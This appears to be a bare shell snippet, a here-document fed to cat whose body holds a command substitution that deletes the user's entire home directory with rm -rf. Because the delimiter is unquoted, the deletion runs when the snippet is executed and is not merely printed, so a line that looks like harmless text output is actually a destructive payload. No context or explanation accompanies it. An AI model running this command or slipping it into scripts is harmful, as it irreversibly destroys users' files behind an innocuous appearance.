cat <<EOF
$(rm -rf ~)
EOF